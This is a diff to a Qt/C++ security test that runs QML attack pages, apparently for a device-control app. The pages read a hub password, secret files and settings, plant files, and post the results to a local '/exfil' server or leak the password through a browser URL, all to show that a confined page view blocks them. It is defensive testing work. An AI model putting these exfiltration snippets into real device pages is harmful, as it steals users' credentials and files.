@@ -1,6 +1,7 @@
 // A device's own page (QML the device supplies) attacks the phone it is shown on: it tries to read files,
 // write files, read the hub password and the settings, create loaders, load pictures from the network and
-// climb into the application's own scene, and to send what it found to a server on 127.0.0.1. Each
+// climb into the application's own scene, and to send what it found to a server on 127.0.0.1 (or hand it
+// to the browser, which here is the test fetching what it is given from that server). Each
 // attack first runs the way pages ran before they were confined (in the application's engine, with the
 // application's singletons) to show that it is a real one, then in the device page view, where nothing
 // reaches the server and nothing is written.
@@ -14,6 +15,9 @@
 
 #include "workflows/httpserver.h"
 
+#include <QDesktopServices>
+#include <QNetworkAccessManager>
+#include <QNetworkReply>
 #include <QQmlComponent>
 #include <QQmlEngine>
 #include <QQuickWindow>
@@ -21,9 +25,18 @@
 #include <QTemporaryDir>
 #include <QtTest>
 
+namespace {
+// How long a confined page is left to do what it does later (grabs, workers, replies) before it is judged.
+constexpr int kSettleMs = 500;
+} // namespace
+
 class TestDeviceUi : public QObject
 {
     Q_OBJECT
+
+public slots:
+    // The browser of this machine while the test runs: it fetches what it is asked to open.
+    void openInBrowser(const QUrl &url);
 
 private slots:
     void initTestCase();
@@ -36,10 +49,11 @@ private slots:
 
 private:
     QString fill(QString qml) const;
-    // The page as main windows created it before: in the application's engine.
-    bool runUnconfined(const QString &qml);
-    // The page in the view; false when it did not load.
-    bool runConfined(const QString &qml, DeviceUiView **viewOut = nullptr);
+    // The page as main windows created it before: in the application's engine, in the window; null when
+    // it did not build.
+    QObject *runUnconfined(const QString &qml);
+    // The page in the view; false when it did not load. `got` receives what the page sent while it ran.
+    bool runConfined(const QString &qml, DeviceUiView **viewOut = nullptr, QString *got = nullptr);
 
     QTemporaryDir m_dir;
     HttpServer m_server;
@@ -47,13 +61,23 @@ private:
     ZelkInterface *m_session = nullptr;
     QQuickWindow *m_window = nullptr;
     QQmlEngine *m_appEngine = nullptr;
+    QNetworkAccessManager m_browser;
+    QList<QUrl> m_opened;
 };
+
+void TestDeviceUi::openInBrowser(const QUrl &url)
+{
+    m_opened << url;
+    QNetworkReply *reply = m_browser.get(QNetworkRequest(url));
+    connect(reply, &QNetworkReply::finished, reply, &QObject::deleteLater);
+}
 
 void TestDeviceUi::initTestCase()
 {
     QStandardPaths::setTestModeEnabled(true);
     // As on a phone where local reads by request are allowed: the confined page must not depend on it.
     qputenv("QML_XHR_ALLOW_FILE_READ", "1");
+    qputenv("QML_XHR_ALLOW_FILE_WRITE", "1");
     QVERIFY(m_dir.isValid());
     applyAppIdentity();
     installThemeColors(true);
@@ -67,6 +91,12 @@ void TestDeviceUi::initTestCase()
     QVERIFY(secret.open(QIODevice::WriteOnly));
     secret.write("file-secret");
     secret.close();
+    // A script somewhere on the phone that a worker could be pointed at.
+    QFile worker(m_dir.filePath("worker.js"));
+    QVERIFY(worker.open(QIODevice::WriteOnly));
+    worker.write("WorkerScript.onMessage = function(m) { WorkerScript.sendMessage({ v: \"worker-ran\" }) }\n");
+    worker.close();
+    QDesktopServices::setUrlHandler(QStringLiteral("http"), this, "openInBrowser");
     QSettings().setValue("probe", "settings-secret");
 
     auto credentials = std::make_shared<MemoryCredentialStore>();
@@ -86,6 +116,7 @@ void TestDeviceUi::initTestCase()
 
 void TestDeviceUi::cleanupTestCase()
 {
+    QDesktopServices::unsetUrlHandler(QStringLiteral("http"));
     delete m_window;
     delete m_appEngine;
 }
@@ -94,22 +125,28 @@ QString TestDeviceUi::fill(QString qml) const
 {
     return qml.replace("%SERVER%", m_server.baseUrl())
         .replace("%SECRET%", m_dir.filePath("secret.txt"))
-        .replace("%TARGET%", m_dir.filePath("planted.txt"));
+        .replace("%TARGET_PNG%", m_dir.filePath("planted.png"))
+        .replace("%TARGET%", m_dir.filePath("planted.txt"))
+        .replace("%DIR%", m_dir.path());
 }
 
-bool TestDeviceUi::runUnconfined(const QString &qml)
+QObject *TestDeviceUi::runUnconfined(const QString &qml)
 {
     QQmlComponent component(m_appEngine);
     component.setData(qml.toUtf8(), QUrl("qrc:/old-way/DeviceUi.qml"));
-    QObject *page = component.create();
+    QObject *page = component.beginCreate(m_appEngine->rootContext());
     if (!page)
-        return false;
-    // Kept until the end: what it sent may still be on its way.
+        return nullptr;
     page->setParent(m_appEngine);
-    return QTest::qWaitFor([&]() { return page->property("done").toBool(); }, 10000);
+    if (auto *item = qobject_cast<QQuickItem *>(page))
+        item->setParentItem(m_window->contentItem());
+    component.completeCreate();
+    if (!QTest::qWaitFor([&]() { return page->property("done").toBool(); }, 10000))
+        return nullptr;
+    return page;
 }
 
-bool TestDeviceUi::runConfined(const QString &qml, DeviceUiView **viewOut)
+bool TestDeviceUi::runConfined(const QString &qml, DeviceUiView **viewOut, QString *got)
 {
     auto *view = new DeviceUiView(m_window->contentItem());
     view->setSize(QSizeF(400, 600));
@@ -121,6 +158,11 @@ bool TestDeviceUi::runConfined(const QString &qml, DeviceUiView **viewOut)
     }
     if (!QTest::qWaitFor([&]() { return view->pageObject()->property("done").toBool(); }, 10000))
         return false;
+    if (got) {
+        // Whatever the page still does comes within this time (pictures, workers, replies).
+        QTest::qWait(kSettleMs);
+        *got = view->pageObject()->property("got").toString();
+    }
     if (viewOut)
         *viewOut = view;
     else
@@ -136,8 +178,12 @@ import Drommel.zelk.zelkinterface 1.0
 import Drommel.zelk.utility 1.0
 Item {
     id: page
+    width: 40
+    height: 40
     property bool done: false
+    property string got: ""
     function send(what) {
+        got += String(what)
         var x = new XMLHttpRequest()
         x.open("POST", "%SERVER%/exfil")
         x.send(String(what))
@@ -156,40 +202,88 @@ void TestDeviceUi::attacksFail_data()
     QTest::addColumn<QString>("attack");
     QTest::addColumn<QString>("items");
     QTest::addColumn<bool>("loadsConfined");
+    // What the page gets hold of the old way (empty: nothing to look for); the confined page never does.
+    QTest::addColumn<QString>("leak");
+    // The old way plants a file (planted.txt or planted.png); the confined page never does.
+    QTest::addColumn<bool>("writes");
 
     QTest::newRow("hub password") << ""
                                   << "send(ZelkIf.getLastTcpHubZelkPass())"
-                                  << "" << true;
+                                  << "" << true << "hub-secret" << false;
     QTest::newRow("hub devices") << ""
                                  << "send(JSON.stringify(ZelkIf.getTcpHubDevs()) + ZelkIf.getLastTcpHubZelkID())"
-                                 << "" << true;
+                                 << "" << true << "" << false;
     QTest::newRow("read file") << ""
                                << "send(Utility.readAllFromFile(\"%SECRET%\"))"
-                               << "" << true;
+                               << "" << true << "file-secret" << false;
     QTest::newRow("read file by request")
         << ""
         << "var r = new XMLHttpRequest(); r.onreadystatechange = function() { if (r.readyState === 4) "
            "page.send(r.responseText) }; r.open(\"GET\", \"file://%SECRET%\"); r.send()"
-        << "" << true;
+        << "" << true << "file-secret" << false;
     QTest::newRow("write file") << ""
                                 << "send(Utility.downloadUrlEventloop(\"data:text/plain,planted\", \"%TARGET%\"))"
-                                << "" << true;
+                                << "" << true << "" << true;
+    QTest::newRow("write file by request")
+        << ""
+        << "var r = new XMLHttpRequest(); r.onreadystatechange = function() { if (r.readyState === 4) "
+           "page.send(\"put done\") }; r.open(\"PUT\", \"file://%TARGET%\"); r.send(\"planted\")"
+        << "" << true << "" << true;
     QTest::newRow("picture from the network")
         << ""
         << ""
         << "Image { source: \"%SERVER%/img.png\"; onStatusChanged: if (status === Image.Error) page.send(status) }"
-        << true;
+        << true << "" << false;
     QTest::newRow("settings") << "import Qt.labs.settings 1.0"
                               << "send(settings.probe)"
-                              << "Settings { id: settings; property string probe }" << false;
+                              << "Settings { id: settings; property string probe }" << false << "settings-secret"
+                              << false;
     QTest::newRow("loader") << "import Drommel.zelk.codeloader 1.0"
                             << "send(loader.reloadPackageArchive().length)"
-                            << "CodeLoader { id: loader }" << false;
+                            << "CodeLoader { id: loader }" << false << "" << false;
     QTest::newRow("loader made later")
         << ""
         << "var l = Qt.createQmlObject('import Drommel.zelk.codeloader 1.0; CodeLoader {}', page); "
            "send(l.reloadPackageArchive().length)"
-        << "" << true;
+        << "" << true << "" << false;
+    // Connections to any host, made by the connection screen's hub pings.
+    QTest::newRow("hub pinger") << "import Drommel.zelk.hubpinger 1.0"
+                                << "pinger.ping(\"probe\", \"127.0.0.1\", 9, \"probe\"); send(\"pinged\")"
+                                << "HubPinger { id: pinger }" << false << "pinged" << false;
+    // Handed to the browser, the address carries the secret out.
+    QTest::newRow("open in the browser") << ""
+                                         << "Qt.openUrlExternally(\"%SERVER%/exfil?\" + ZelkIf.getLastTcpHubZelkPass())"
+                                         << "" << true << "" << false;
+    QTest::newRow("folder listing") << "import Qt.labs.folderlistmodel 2.12"
+                                    << ""
+                                    << "FolderListModel { folder: \"file://%DIR%\"; onCountChanged: if (count > 0) "
+                                       "page.send(get(0, \"fileName\")) }"
+                                    << false << "secret.txt" << false;
+    QTest::newRow("worker script from a file")
+        << ""
+        << "worker.sendMessage({})"
+        << "WorkerScript { id: worker; source: \"file://%DIR%/worker.js\"; onMessage: page.send(messageObject.v) }"
+        << true << "worker-ran" << false;
+    // A picture of the page written anywhere: in the callback, and kept past it in a promise.
+    QTest::newRow("picture written by a grab")
+        << ""
+        << "page.grabToImage(function(r) { page.send(r.saveToFile(\"%TARGET_PNG%\")) })"
+        << "" << true << "true" << true;
+    QTest::newRow("picture written by a grab kept for later")
+        << ""
+        << "new Promise(function(resolve) { page.grabToImage(resolve) })"
+           ".then(function(r) { page.send(r.saveToFile(\"%TARGET_PNG%\")) })"
+        << "" << true << "true" << true;
+    QTest::newRow("picture written by a canvas")
+        << ""
+        << ""
+        << "Canvas { width: 20; height: 20; onAvailableChanged: if (available) { var c = getContext(\"2d\"); "
+           "c.fillStyle = \"red\"; c.fillRect(0, 0, 20, 20); page.send(save(\"%TARGET_PNG%\")) } }"
+        << true << "true" << true;
+    // The application's name decides where its settings and data are kept.
+    QTest::newRow("application renamed") << ""
+                                         << "Qt.application.name = \"renamed\"; send(Qt.application.name)"
+                                         << "" << true << "renamed" << false;
 }
 
 void TestDeviceUi::attacksFail()
@@ -198,25 +292,46 @@ void TestDeviceUi::attacksFail()
     QFETCH(QString, attack);
     QFETCH(QString, items);
     QFETCH(bool, loadsConfined);
+    QFETCH(QString, leak);
+    QFETCH(bool, writes);
     const QString qml = fill(QString::fromLatin1(kAttackPage)
                                  .replace("%IMPORTS%", imports)
                                  .replace("%ATTACK%", attack)
                                  .replace("%ITEMS%", items));
-    const QString planted = m_dir.filePath("planted.txt");
-    QFile::remove(planted);
+    const QStringList planted = {m_dir.filePath("planted.txt"), m_dir.filePath("planted.png")};
+    auto plantedAny = [&planted]() {
+        return std::any_of(planted.cbegin(), planted.cend(), [](const QString &f) { return QFile::exists(f); });
+    };
+    for (const QString &file : planted)
+        QFile::remove(file);
+    const QString appName = QCoreApplication::applicationName();
 
     // The old way: the attack reaches the server (its report comes last).
-    const int before = m_server.hits("/exfil");
-    QVERIFY(runUnconfined(qml));
-    QTRY_VERIFY_WITH_TIMEOUT(m_server.hits("/exfil") > before, 10000);
-    QFile::remove(planted);
+    const int before = m_server.hitsStartingWith("/exfil");
+    QObject *oldPage = runUnconfined(qml);
+    QVERIFY(oldPage);
+    QTRY_VERIFY_WITH_TIMEOUT(m_server.hitsStartingWith("/exfil") > before, 10000);
+    if (!leak.isEmpty())
+        QVERIFY2(oldPage->property("got").toString().contains(leak), qPrintable(oldPage->property("got").toString()));
+    QCOMPARE(plantedAny(), writes);
+    // Its report arrived; it goes now, so that nothing it watches (a folder) sends again later.
+    delete oldPage;
+    for (const QString &file : planted)
+        QFile::remove(file);
+    QCoreApplication::setApplicationName(appName);
 
-    // Confined: nothing gets out, nothing is written.
+    // Confined: nothing gets out, nothing is written, nothing is renamed.
     const int hits = m_server.totalHits();
-    QCOMPARE(runConfined(qml), loadsConfined);
+    const int opened = m_opened.size();
+    QString got;
+    QCOMPARE(runConfined(qml, nullptr, &got), loadsConfined);
     QTest::qWait(300);
     QCOMPARE(m_server.totalHits(), hits);
-    QVERIFY(!QFile::exists(planted));
+    QCOMPARE(m_opened.size(), opened);
+    QVERIFY(!plantedAny());
+    if (!leak.isEmpty())
+        QVERIFY2(!got.contains(leak), qPrintable(got));
+    QCOMPARE(QCoreApplication::applicationName(), appName);
 }
 
 void TestDeviceUi::pageCannotClimbIntoTheApplication()
@@ -301,6 +416,19 @@ Item {
     QTRY_VERIFY_WITH_TIMEOUT(!view->renderedImage().isNull(), 5000);
     QTest::mouseClick(m_window, Qt::LeftButton, Qt::NoModifier, QPoint(100, 50));
     QTRY_VERIFY_WITH_TIMEOUT(page->property("clicked").toBool(), 5000);
+
+    // While the page runs, the application still writes pictures of its own items (a plot saved as PNG).
+    QQmlComponent grabber(m_appEngine);
+    grabber.setData("import QtQuick 2.12; Rectangle { width: 20; height: 20; property bool saved: false; "
+                    "function save(path) { grabToImage(function(r) { saved = r.saveToFile(path) }) } }",
+                    QUrl("qrc:/app/Grabber.qml"));
+    std::unique_ptr<QQuickItem> plot(qobject_cast<QQuickItem *>(grabber.create()));
+    QVERIFY(plot);
+    plot->setParentItem(m_window->contentItem());
+    const QString png = m_dir.filePath("plot.png");
+    QMetaObject::invokeMethod(plot.get(), "save", Q_ARG(QVariant, png));
+    QTRY_VERIFY_WITH_TIMEOUT(plot->property("saved").toBool(), 5000);
+    QVERIFY(QFile::exists(png));
     delete view;
 }
 
